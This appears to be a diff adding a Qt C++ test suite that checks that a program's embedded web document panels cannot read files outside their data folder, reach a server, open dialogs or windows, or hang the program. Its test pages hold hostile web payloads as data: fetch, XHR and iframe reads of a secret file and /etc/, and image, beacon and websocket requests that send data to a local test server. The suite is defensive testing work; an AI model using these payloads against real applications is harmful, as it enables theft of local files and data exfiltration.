@@ -1,0 +1,415 @@
+// The real document panels, offscreen, on pages that try to leave the data folder: with
+// scripts off and on, nothing outside the folder is read, no request reaches a server the test
+// listens with on 127.0.0.1, no dialog opens, and the program goes on.
+
+#include "browser/document_page.h"
+#include "browser/document_view.h"
+#include "browser/main_unit.h"
+#include "browser_fixture.h"
+#include "core/refresh.h"
+#include "test_support.h"
+
+#include <QLoggingCategory>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTreeWidget>
+#include <QTreeWidgetItemIterator>
+#include <QWebEngineSettings>
+#include <QWebEngineView>
+
+#include <memory>
+
+#include <signal.h>
+
+using namespace Qt::StringLiterals;
+
+namespace
+{
+
+const QByteArray Secret = "TOPSECRET-4417";
+
+// What the document panels' category logs: refused requests and navigations.
+QStringList &panelLog()
+{
+    static QStringList log;
+    return log;
+}
+QtMessageHandler previousHandler = nullptr;
+void recordPanelLog(QtMsgType type, const QMessageLogContext &context, const QString &message)
+{
+    if (context.category && QByteArrayView(context.category) == "tavik.documents")
+        panelLog() << message;
+    else if (previousHandler)
+        previousHandler(type, context, message);
+}
+
+// A page that reports what its script found in its title: "done <what>".
+const char *const Report = "<script>function done(what) { document.title = 'done ' + what; }"
+                           "</script>";
+
+} // namespace
+
+class TestDocumentConfinement : public QObject
+{
+    Q_OBJECT
+
+    AppFolder *m_app = nullptr;
+    std::unique_ptr<TMain_Form> m_form;
+    FakeShell *m_shell = nullptr;
+    std::unique_ptr<TestRefreshSteps> m_steps;
+    QTcpServer m_server;
+    QList<QByteArray> m_received; // one entry per connection, with what it sent
+
+    DocumentView *view(int n) const
+    {
+        return m_form->findChild<DocumentView *>(u"WebBrowser"_s + QString::number(n));
+    }
+    QWebEngineView *web(int n) const { return view(n)->webView(); }
+    QString secretPath() const { return m_app->appDir() + u"secret.txt"; }
+    QString server() const { return u"127.0.0.1:"_s + QString::number(m_server.serverPort()); }
+
+    // Puts the server's address and the outside file's path into a page.
+    QByteArray page(const QString &body) const
+    {
+        QString html = u"<!DOCTYPE html><html><head><meta charset=utf-8><title>page</title>"_s +
+                       QString::fromLatin1(Report) + u"</head><body>"_s + body +
+                       u"</body></html>"_s;
+        html.replace(u"SERVER"_s, server()).replace(u"SECRET"_s, secretPath());
+        return html.toUtf8();
+    }
+
+    bool noConnection()
+    {
+        // Connections the kernel accepted but the event loop did not report yet.
+        while (m_server.waitForNewConnection(0)) {
+        }
+        return m_received.isEmpty();
+    }
+
+    // Loads a page of the data folder into the left panel and waits until it has loaded.
+    bool load(const QString &name, bool scripts)
+    {
+        DocumentView *left = view(1);
+        left->setScriptsEnabled(scripts);
+        QWebEnginePage *page = left->webView()->page();
+        bool finished = false;
+        const QMetaObject::Connection done =
+            connect(page, &QWebEnginePage::loadFinished, this, [&] { finished = true; });
+        const QUrl target = QUrl::fromLocalFile(m_app->dataDir() + name);
+        left->navigate(m_app->dataDir() + name);
+        // A refused navigation of the page before may still report its end: wait for this one.
+        const bool loaded =
+            WaitUntil([&] { return finished && page->url() == target && !page->isLoading(); });
+        disconnect(done);
+        return loaded;
+    }
+
+    bool logged(const QString &text) const
+    {
+        for (const QString &line : panelLog()) {
+            if (line.contains(text))
+                return true;
+        }
+        return false;
+    }
+
+    QString plainText(QWebEngineView *v)
+    {
+        QString text;
+        bool ready = false;
+        v->page()->toPlainText([&](const QString &result) {
+            text = result;
+            ready = true;
+        });
+        if (!WaitUntil([&] { return ready; }, 5000))
+            return u"(no answer)"_s;
+        return text;
+    }
+
+    // A click at a point of the page, as the user makes it.
+    void click(QWebEngineView *v, QPoint at)
+    {
+        QWidget *input = v->focusProxy();
+        QVERIFY(input);
+        QTest::mouseClick(input, Qt::LeftButton, {}, at);
+    }
+
+private Q_SLOTS:
+    void initTestCase()
+    {
+        previousHandler = qInstallMessageHandler(recordPanelLog);
+        QLoggingCategory::setFilterRules(u"tavik.documents.debug=true"_s);
+        QVERIFY(m_server.listen(QHostAddress::LocalHost, 0));
+        connect(&m_server, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
+                socket->waitForReadyRead(200);
+                m_received << socket->readAll();
+                socket->abort();
+                socket->deleteLater();
+            }
+        });
+    }
+
+    void init()
+    {
+        ResetAllState();
+        panelLog().clear();
+        m_received.clear();
+        m_shell = new FakeShell;
+        m_app = new AppFolder;
+        QVERIFY(m_app->isValid());
+        m_form = std::make_unique<TMain_Form>(QStringList{QCoreApplication::applicationFilePath()},
+                                              m_app->appDir());
+        Language = langEnglish;
+        m_steps = std::make_unique<TestRefreshSteps>();
+        m_steps->updateMainWindow = [form = m_form.get()] { form->UpdateMainWindow(); };
+        AppReady = true;
+        QFile secret(secretPath());
+        QVERIFY(secret.open(QIODevice::WriteOnly));
+        secret.write(Secret);
+        secret.close();
+        QVERIFY(m_app->write(u"toc.txt"_s, "10\tsteel1\tOcel\tSteel\r\n"));
+        QVERIFY(m_app->write(u"title.html"_s, page(u"<p>title</p>"_s)));
+        QVERIFY(m_app->write(u"steel1EN.html"_s, page(u"<p>steel</p>"_s)));
+        m_form->resize(1020, 770);
+        m_form->show();
+        QVERIFY(QTest::qWaitForWindowExposed(m_form.get()));
+        m_form->RefreshAll();
+    }
+    void cleanup()
+    {
+        m_steps.reset();
+        m_form.reset();
+        delete m_app;
+        delete m_shell;
+    }
+    void cleanupTestCase() { qInstallMessageHandler(previousHandler); }
+
+    void escapes_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<bool>("scripts");
+        // What shows that the page has made its attempt: "title" (its script reports),
+        // "load" (the page with everything it asked for has loaded), or a line of the
+        // panels' log.
+        QTest::addColumn<QString>("attempted");
+
+        const QString pictures =
+            u"<img src=\"http://SERVER/picture\"><img src=\"file://SECRET\">"
+            u"<link rel=stylesheet href=\"http://SERVER/style.css\">"
+            u"<style>body { background: url(http://SERVER/background) }"
+            u"@font-face { font-family: x; src: url(http://SERVER/font) }</style>"
+            u"<p style=\"font-family: x\">text</p>"
+            u"<iframe src=\"file://SECRET\"></iframe><iframe src=\"file:///etc/\"></iframe>"
+            u"<object data=\"file://SECRET\"></object><video src=\"http://SERVER/video\"></video>"
+            u"<script src=\"http://SERVER/script.js\"></script>"_s;
+        for (const bool scripts : {false, true}) {
+            const char *const mode = scripts ? "scripts on" : "scripts off";
+            QTest::addRow("pictures, frames and style, %s", mode)
+                << pictures << scripts << u"refused file://SECRET"_s;
+            QTest::addRow("refresh to a folder listing, %s", mode)
+                << u"<meta http-equiv=refresh content=\"0; url=file:///etc/\">"_s << scripts
+                << u"navigation refused"_s;
+            QTest::addRow("refresh to a server, %s", mode)
+                << u"<meta http-equiv=refresh content=\"0; url=http://SERVER/refresh\">"_s
+                << scripts << u"navigation refused"_s;
+        }
+        QTest::newRow("fetch")
+            << u"<script>fetch('file://SECRET').then(r => r.text())"
+               u".then(t => done('fetch ' + t), () => done('fetch refused'))</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("synchronous request")
+            << u"<script>let x = new XMLHttpRequest(); try { x.open('GET', 'file://SECRET', false);"
+               u"x.send(); done('xhr ' + x.responseText) } catch (e) { done('xhr refused') }"
+               u"</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("frame read")
+            << u"<iframe id=f src=\"file://SECRET\"></iframe><script>onload = () => { let t;"
+               u"try { t = f.contentDocument.body.innerText } catch (e) { t = 'refused' }"
+               u"done('frame ' + t) }</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("websocket") << u"<script>let w = new WebSocket('ws://SERVER/socket');"
+                                      u"w.onopen = () => { w.send('x'); done('socket open') };"
+                                      u"w.onerror = () => done('socket refused')</script>"_s
+                                   << true << u"title"_s;
+        QTest::newRow("picture with a message")
+            << u"<script>let i = new Image(); i.onerror = () => done('picture refused');"
+               u"i.onload = () => done('picture sent'); i.src = 'http://SERVER/?' + document.title"
+               u"</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("beacon")
+            << u"<script>try { navigator.sendBeacon('http://SERVER/beacon', 'x') } catch (e) {}"
+               u"fetch('http://SERVER/fetch', {mode: 'no-cors'}).then(() => done('fetch sent'),"
+               u"() => done('fetch refused'))</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("link clicked by the script")
+            << u"<a id=a href=\"http://SERVER/?clicked\">x</a><script>a.click();"
+               u"location.href = 'file:///etc/'</script>"_s
+            << true << u"link refused file:///etc/"_s;
+        QTest::newRow("new window")
+            << u"<script>let w = window.open('http://SERVER/window'); done('window ' + !!w)"
+               u"</script>"_s
+            << true << u"title"_s;
+        QTest::newRow("dialogs")
+            << u"<script>for (let i = 0; i < 200; ++i) alert(i);"
+               u"done('dialogs ' + confirm('ok?') + ' ' + prompt('name?', 'x'))</script>"_s
+            << true << u"title"_s;
+    }
+    void escapes()
+    {
+        QFETCH(QString, body);
+        QFETCH(bool, scripts);
+        QFETCH(QString, attempted);
+        attempted.replace(u"SECRET"_s, secretPath());
+
+        QVERIFY(m_app->write(u"escape.html"_s, page(body)));
+        bool modalOpened = false;
+        WhenModalOpens([&](QWidget *modal) {
+            modalOpened = true;
+            modal->close();
+        });
+        QVERIFY(load(u"escape.html"_s, scripts));
+        QWebEngineView *left = web(1);
+        if (attempted == u"title")
+            QVERIFY(WaitUntil([&] { return left->title().startsWith(u"done "); }));
+        else if (attempted != u"load")
+            QVERIFY2(WaitUntil([&] { return logged(attempted); }),
+                     qPrintable(panelLog().join(u'\n')));
+
+        QVERIFY2(noConnection(), m_received.value(0).constData());
+        QVERIFY2(!left->title().contains(QLatin1StringView(Secret)), qPrintable(left->title()));
+        QVERIFY2(!left->title().endsWith(u" sent") && !left->title().endsWith(u" open"),
+                 qPrintable(left->title()));
+        QVERIFY(!plainText(left).contains(QLatin1StringView(Secret)));
+        QCOMPARE(m_shell->openedUrls, QList<QUrl>());
+        QVERIFY(!modalOpened);
+        QVERIFY(!QApplication::activeModalWidget());
+        // Still the page the panel was told to show.
+        QCOMPARE(left->url(), QUrl::fromLocalFile(m_app->dataDir() + u"escape.html"));
+        QVERIFY(!view(1)->leftPath());
+        // A script ran only where scripts are on.
+        if (!scripts)
+            QCOMPARE(left->title(), u"page"_s);
+    }
+
+    // The user's own clicks: the desktop's browser gets a web or mail link, the panel keeps
+    // its page, and nothing reaches the server from here.
+    void userClicksOutsideLinks_data()
+    {
+        QTest::addColumn<QString>("href");
+        QTest::addColumn<bool>("toDesktop");
+        QTest::newRow("http") << u"http://SERVER/page?a=1"_s << true;
+        QTest::newRow("https") << u"https://SERVER/page"_s << true;
+        QTest::newRow("mail") << u"mailto:teacher@example.org"_s << true;
+        QTest::newRow("outside file") << u"file://SECRET"_s << false;
+        QTest::newRow("outside folder") << u"file:///etc/"_s << false;
+        QTest::newRow("dot-dot") << u"../secret.txt"_s << false;
+        QTest::newRow("unknown scheme") << u"tavik-unknown:x"_s << false;
+        QTest::newRow("new window, http") << u"http://SERVER/blank\" target=\"_blank"_s << true;
+    }
+    void userClicksOutsideLinks()
+    {
+        QFETCH(QString, href);
+        QFETCH(bool, toDesktop);
+        for (const bool scripts : {false, true}) {
+            m_shell->openedUrls.clear();
+            panelLog().clear();
+            // A page of its own each time: the view does not load again the page it shows.
+            const QString name = scripts ? u"links-on.html"_s : u"links-off.html"_s;
+            QVERIFY(m_app->write(
+                name, page(u"<a id=a href=\""_s + href +
+                           u"\" style=\"position:absolute;left:0;top:0;width:400px;height:300px;"
+                           u"display:block\">link</a>"_s)));
+            QVERIFY(load(name, scripts));
+            click(web(1), QPoint(100, 100));
+            QVERIFY2(WaitUntil([&] {
+                         return !m_shell->openedUrls.isEmpty() || logged(u"link refused"_s);
+                     }),
+                     qPrintable(panelLog().join(u'\n')));
+            if (toDesktop) {
+                QString expected = href.section(u'"', 0, 0);
+                expected.replace(u"SERVER"_s, server());
+                QCOMPARE(m_shell->openedUrls, QList<QUrl>{QUrl(expected)});
+            } else {
+                QCOMPARE(m_shell->openedUrls, QList<QUrl>());
+            }
+            QVERIFY(noConnection());
+            QCOMPARE(web(1)->url(), QUrl::fromLocalFile(m_app->dataDir() + name));
+            QCOMPARE(web(1)->title(), u"page"_s);
+        }
+    }
+
+    // A javascript: link is cancelled before the page's own handlers see the click.
+    void scriptLinksDoNothing()
+    {
+        QVERIFY(m_app->write(
+            u"script-link.html"_s,
+            page(u"<a id=a href=\"javascript:document.title='done script'\" style=\"position:"
+                 u"absolute;left:0;top:0;width:400px;height:300px;display:block\">x</a><script>"
+                 u"a.addEventListener('click', e => done('prevented ' + e.defaultPrevented))"
+                 u"</script>"_s)));
+        QVERIFY(load(u"script-link.html"_s, true));
+        click(web(1), QPoint(100, 100));
+        QVERIFY(WaitUntil([&] { return web(1)->title().startsWith(u"done"); }));
+        QCOMPARE(web(1)->title(), u"done prevented true"_s);
+    }
+
+    void fileChooserGivesNothing()
+    {
+        QVERIFY(m_app->write(
+            u"choose.html"_s,
+            page(u"<input id=f type=file style=\"position:absolute;left:0;top:0;width:400px;"
+                 u"height:200px\"><script>f.onchange = () => done('chosen ' + f.files.length)"
+                 u"</script>"_s)));
+        bool modalOpened = false;
+        WhenModalOpens([&](QWidget *modal) {
+            modalOpened = true;
+            modal->close();
+        });
+        QVERIFY(load(u"choose.html"_s, true));
+        click(web(1), QPoint(50, 50));
+        QVERIFY(WaitUntil([&] { return logged(u"file chooser refused"_s); }));
+        QVERIFY(!modalOpened);
+        QCOMPARE(web(1)->title(), u"page"_s);
+    }
+
+    // A page that never stops opening dialogs, and a renderer that is killed: the program
+    // answers, the other panel works, and the next order to the panel shows its document.
+    void endlessScriptAndKilledRenderer()
+    {
+        QVERIFY(m_app->write(u"endless.html"_s,
+                             page(u"<script>while (true) alert('again')</script>"_s)));
+        DocumentView *left = view(1);
+        left->setScriptsEnabled(true);
+        left->navigate(m_app->dataDir() + u"endless.html");
+        QVERIFY(WaitUntil([&] { return web(1)->page()->renderProcessPid() > 0; }));
+
+        // The window still answers: the other panel loads a document meanwhile.
+        left->setScriptsEnabled(false);
+        DocumentView *right = view(2);
+        m_form->findChild<QWidget *>(u"Panel2"_s)->show();
+        QVERIFY(WaitUntil([&] { return right->webView() != nullptr; }));
+        QSignalSpy rightLoaded(right->webView()->page(), &QWebEnginePage::loadFinished);
+        right->navigate(m_app->dataDir() + u"steel1EN.html");
+        QVERIFY(rightLoaded.wait(10000));
+        QVERIFY(!QApplication::activeModalWidget());
+
+        // Killed for its memory, as the system would: a short page in that panel, in the
+        // interface's language.
+        QVERIFY(::kill(pid_t(web(1)->page()->renderProcessPid()), SIGKILL) == 0);
+        QVERIFY(WaitUntil([&] { return left->leftPath(); }));
+        QVERIFY(WaitUntil([&] { return plainText(web(1)).contains(u"has stopped"_s); }));
+
+        // The next refresh brings the panel's document back.
+        m_form->RefreshAll();
+        QVERIFY(WaitUntil([&] {
+            return web(1)->url() == QUrl::fromLocalFile(m_app->dataDir() + u"title.html");
+        }));
+        QVERIFY(WaitUntil([&] { return plainText(web(1)) == u"title"; }));
+        QVERIFY(!left->leftPath());
+    }
+};
+
+TAVIK_TEST_MAIN(TestDocumentConfinement)
+#include "test_document_confinement.moc"
